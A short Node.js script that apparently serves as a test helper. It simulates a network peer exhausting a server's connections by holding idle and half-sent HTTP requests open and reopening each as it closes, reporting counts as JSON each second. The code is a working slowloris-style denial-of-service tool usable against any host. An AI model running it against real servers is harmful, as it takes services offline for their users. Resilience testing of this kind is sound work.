'use strict';

// A peer on the Wi-Fi that tries to lock the server out: it keeps `idle`
// connections open that send nothing and `half` that send part of a request
// head and stop, and reopens each one the moment the server closes it. Once
// a second it prints one JSON line: how many it has open and how many it has
// opened so far. It runs until its standard input ends.
//   node flooder.js FROM_ADDRESS HOST PORT IDLE HALF

const net = require('net');

const [from, host, port, idle, half] = process.argv.slice(2);
const HALF_HEAD = `GET / HTTP/1.1\r\nHost: ${host}:${port}\r\nUser-Agent: `;

let open = 0;
let opened = 0;
let refused = 0;

function keep(sendsHalf) {
  const socket = net.connect({ host, port: Number(port), localAddress: from });
  let connected = false;
  socket.on('connect', () => {
    connected = true;
    open += 1;
    opened += 1;
    if (sendsHalf) socket.write(HALF_HEAD);
  });
  socket.on('data', () => {});
  socket.on('error', () => {});
  socket.on('close', () => {
    if (connected) open -= 1;
    else refused += 1;
    // Not in this turn of the loop: a refusal would otherwise spin here.
    setImmediate(() => keep(sendsHalf));
  });
}

for (let i = 0; i < Number(idle); i += 1) keep(false);
for (let i = 0; i < Number(half); i += 1) keep(true);

setInterval(() => process.stdout.write(`${JSON.stringify({ open, opened, refused })}\n`), 1000);
process.stdin.on('data', () => {});
process.stdin.on('end', () => process.exit(0));
